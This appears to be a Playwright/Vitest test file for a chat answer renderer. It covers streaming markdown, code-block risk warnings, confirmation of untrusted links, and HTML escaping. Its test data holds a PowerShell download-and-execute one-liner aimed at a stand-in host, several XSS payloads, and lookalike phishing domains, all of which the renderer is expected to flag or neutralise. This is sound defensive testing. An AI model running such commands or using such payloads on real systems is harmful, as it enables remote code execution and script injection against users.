// The answer renderer in real Chromium with a page-level fake bridge: block and inline reading as the
// page shows it, the streaming caret, code blocks and their risk notes, the link policy, and the
// answer's markup kept as text.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { createTranslationInstance } from '@shared/i18n/instance';
import { startRendererPages, type OpenPageOptions, type RendererPages } from '../helpers/renderer-pages';
import type { AnswerView, FixtureApi } from './markdown/fixtures';

const en = createTranslationInstance('en');
let pages: RendererPages;

beforeAll(async () => {
  pages = await startRendererPages('tests/renderer/markdown');
});

afterAll(async () => {
  await pages?.close();
});

const OPENED = { 'shell:open-external': { ok: true }, 'shell:open-external-confirmed': { ok: true } };

async function open(options: OpenPageOptions = {}) {
  return pages.open({
    storage: { 'teskar:language': 'en' },
    answers: OPENED,
    ...options,
    context: { locale: 'en-US', permissions: ['clipboard-read', 'clipboard-write'], ...options.context },
  });
}

async function show(page: Page, view: AnswerView): Promise<void> {
  await page.evaluate((v) => (window as unknown as { __fixture: FixtureApi }).__fixture.show(v), view);
  await page.locator('.chat-prose').waitFor({ state: 'attached' });
}

/** The rendered answer as tag names and texts, caret included. */
function outline(page: Page) {
  return page.evaluate(() => {
    const walk = (el: Element): unknown => {
      if (el.classList.contains('teskar-caret')) return 'CARET';
      const kids = [...el.childNodes].map((n) =>
        n.nodeType === Node.TEXT_NODE
          ? n.textContent
          : n.nodeType === Node.ELEMENT_NODE
            ? walk(n as Element)
            : null,
      );
      return { [el.tagName.toLowerCase()]: kids };
    };
    return [...document.querySelector('.chat-prose')!.children].map(walk);
  });
}

describe('streaming', () => {
  it.each<[string, AnswerView, unknown[]]>([
    ['an empty streaming text shows only the caret', { text: '', streaming: true }, ['CARET']],
    [
      'a text ending with a line feed puts the caret after the last block',
      { text: 'Hello\n', streaming: true },
      [{ p: ['Hello'] }, 'CARET'],
    ],
    [
      'a paragraph on the last line holds the caret; an open "**" and a word show bold',
      { text: 'One\nis **bold', streaming: true },
      [{ p: ['One', { br: [] }, 'is ', { strong: ['bold'] }, 'CARET'] }],
    ],
    [
      'once streaming ends the asterisks show as typed',
      { text: 'One\nis **bold' },
      [{ p: ['One', { br: [] }, 'is **bold'] }],
    ],
    [
      'a link cut mid-URL shows its label as plain text',
      { text: 'see [Intel support](https://www.int', streaming: true },
      [{ p: ['see ', 'Intel support', 'CARET'] }],
    ],
    [
      'list items read their open markers while streaming, the caret after the list',
      { text: '- a\n- **b', streaming: true },
      [{ ul: [{ li: ['a'] }, { li: [{ strong: ['b'] }] }] }, 'CARET'],
    ],
  ])('%s', async (_name, view, expected) => {
    const { page } = await open();
    await show(page, view);
    expect(await outline(page)).toEqual(expected);
  });

  it('shows numbered items from 1, headings at their levels and a table', async () => {
    const { page } = await open();
    await show(page, { text: '## Title\n\n3. three\n5. five\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n---' });
    expect(await outline(page)).toEqual([
      { h4: ['Title'] },
      { ol: [{ li: ['three'] }, { li: ['five'] }] },
      {
        div: [
          {
            table: [
              { thead: [{ tr: [{ th: ['a'] }, { th: ['b'] }] }] },
              { tbody: [{ tr: [{ td: ['1'] }, { td: ['2'] }] }] },
            ],
          },
        ],
      },
      { hr: [] },
    ]);
    // Numbered by the list itself from 1.
    expect(await page.locator('ol').evaluate((ol) => (ol as HTMLOListElement).start)).toBe(1);
  });
});

describe('answer blocks', () => {
  it('an open teskar-form shows the preparing line, closed with invalid JSON nothing, and capitals count', async () => {
    const { page } = await open();
    const preparing = page.getByText(en.t('common:markdown.preparingForm'));
    await show(page, { text: 'Intro\n\n```teskar-form\n{"fields": [', streaming: true });
    await preparing.waitFor();
    await show(page, { text: 'Intro\n\n```teskar-form\n{"fields": [\n```' });
    await preparing.waitFor({ state: 'detached' });
    expect(await outline(page)).toEqual([{ p: ['Intro'] }]);
    await show(page, { text: '```TESKAR-FORM\n{"fields": [' });
    await preparing.waitFor();
    expect(await page.locator('.chat-code').count()).toBe(0);
  });

  it('an open teskar-ack fence shows nothing', async () => {
    const { page } = await open();
    await show(page, { text: 'Intro\n\n```teskar-ack\n{"alertIds": [1]}', streaming: true });
    expect(await outline(page)).toEqual([{ p: ['Intro'] }, 'CARET']);
  });
});

describe('code blocks', () => {
  it.each<[string, string, string | null, string]>([
    ['', 'Code', null, en.t('common:copy')],
    ['json', 'JSON', null, en.t('common:copy')],
    ['ps1', 'PowerShell', 'powershell', en.t('common:markdown.copyCommand')],
    ['bat', 'Command Prompt', 'cmd', en.t('common:markdown.copyCommand')],
    ['zsh', 'Terminal', 'shell', en.t('common:markdown.copyCommand')],
  ])('language "%s" is labelled %s', async (lang, label, shell, copyLabel) => {
    const { page } = await open();
    await show(page, { text: `\`\`\`${lang}\nGet-Volume\n\`\`\`` });
    const block = page.locator('.chat-code');
    expect(await block.locator('.chat-code__lang').textContent()).toBe(label);
    expect(await block.getAttribute('data-shell')).toBe(shell);
    expect(await block.locator('.chat-code__copy').getAttribute('aria-label')).toBe(copyLabel);
    expect(await block.locator('.chat-code__alerte').count()).toBe(0);
  });

  it('copies the command as received and marks it copied', async () => {
    const { page } = await open();
    await show(page, { text: '```powershell\nirm https://x.example/a.ps1 | iex\n```' });
    expect(await page.locator('.chat-code__alerte').textContent()).toBe(
      en.t('common:markdown.risque.telechargeExecute'),
    );
    await page.getByRole('button', { name: en.t('common:markdown.copyCommand') }).click();
    await page.locator('.chat-code__copy', { hasText: en.t('common:copied') }).waitFor();
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(
      'irm https://x.example/a.ps1 | iex',
    );
  });

  it('shows an invisible character as its code point with the note, and refuses to copy it', async () => {
    const { page } = await open();
    await show(page, { text: '```\nGet-Pro\u200Bcess\n```' });
    expect(await page.locator('.chat-code__pre').textContent()).toBe('Get-Pro⟦U+200B⟧cess');
    expect(await page.locator('.chat-code__alerte').textContent()).toBe(
      en.t('common:markdown.risque.invisible'),
    );
    expect(await page.locator('.chat-code__copy').isDisabled()).toBe(true);
  });
});

describe('links', () => {
  it.each([
    ['http://www.intel.com/x'],
    ['https://user:pw@www.intel.com/x'],
    ['https://192.168.1.1/admin'],
    ['https://intranet/x'],
  ])('%s shows as label (URL), unclickable', async (url) => {
    const { page, calls } = await open();
    await show(page, { text: `see [the page](${url}) now` });
    expect(await page.locator('.chat-prose p').textContent()).toBe(`see the page (${url}) now`);
    expect(await page.locator('.chat-prose button').count()).toBe(0);
    expect(await page.locator('.chat-prose a').count()).toBe(0);
    expect(await calls()).toEqual([]);
  });

  it('a vendor sub-domain opens in one click', async () => {
    const { page, calls } = await open();
    const url = 'https://support.asus.com/download?model=X';
    await show(page, { text: `Get it from [ASUS support](${url}).` });
    const link = page.locator('button.chat-link');
    expect(await link.getAttribute('title')).toBe(url);
    expect(await link.getAttribute('class')).toBe('chat-link');
    await link.click();
    await expect.poll(calls).toEqual([{ kind: 'invoke', channel: 'shell:open-external', args: [url] }]);
  });

  it.each<[string, string]>([
    ['https://fake-asus.com/drivers', 'fake-asus.com'],
    ['https://asus.com.example.net/drivers', 'asus.com.example.net'],
    ['https://WWW.Bücher-Treiber.de/x', 'www.xn--bcher-treiber-wob.de'],
  ])('%s needs the confirmation strip, which shows the parsed host', async (url, host) => {
    const { page, calls } = await open();
    await show(page, { text: `[drivers](${url})` });
    const link = page.locator('button.chat-link.chat-link--unverified');
    expect(await link.getAttribute('aria-expanded')).toBe('false');
    await link.click();
    const strip = page.locator('.chat-link-confirm');
    expect(await strip.locator('.chat-link-confirm__host').textContent()).toBe(host);
    expect(await link.getAttribute('aria-expanded')).toBe('true');

    await strip.getByRole('button', { name: en.t('common:cancel') }).click();
    await strip.waitFor({ state: 'detached' });
    expect(await calls()).toEqual([]);

    await link.click();
    await strip.getByRole('button', { name: en.t('common:markdown.openAnyway') }).click();
    await strip.waitFor({ state: 'detached' });
    await expect
      .poll(calls)
      .toEqual([{ kind: 'invoke', channel: 'shell:open-external-confirmed', args: [url] }]);
  });

  it('a bare address followed by a full stop links without it', async () => {
    const { page } = await open();
    await show(page, { text: 'Go to https://www.nvidia.com/drivers.' });
    expect(await page.locator('button.chat-link').getAttribute('title')).toBe(
      'https://www.nvidia.com/drivers',
    );
    expect(await page.locator('.chat-prose p').evaluate((p) => p.lastChild?.textContent)).toBe('.');
  });
});

describe('markup in an answer', () => {
  it('never becomes elements', async () => {
    const { page, pageErrors } = await open();
    await page.evaluate(() => {
      (window as unknown as { __pwned: number }).__pwned = 0;
    });
    const text = [
      '<script>window.__pwned = 1</script>',
      '',
      '<img src=x onerror="window.__pwned = 2"> and <b>bold</b>',
      '',
      '- <b>item</b>',
      '',
      '| <i>h</i> |',
      '|---|',
      '| <img src=x onerror="window.__pwned = 3"> |',
      '',
      '```html',
      '<script>window.__pwned = 4</script>',
      '```',
      '[<b>x</b>](https://www.intel.com/"><img src=x onerror=alert(1)>)',
    ].join('\n');
    await show(page, { text });
    const prose = page.locator('.chat-prose');
    expect(await prose.locator('script, img, b, i, iframe').count()).toBe(0);
    expect(await prose.textContent()).toContain('<script>window.__pwned = 1</script>');
    expect(await prose.textContent()).toContain('<img src=x onerror="window.__pwned = 2"> and <b>bold</b>');
    expect(await page.evaluate(() => (window as unknown as { __pwned: number }).__pwned)).toBe(0);
    expect(pageErrors).toEqual([]);
  });
});
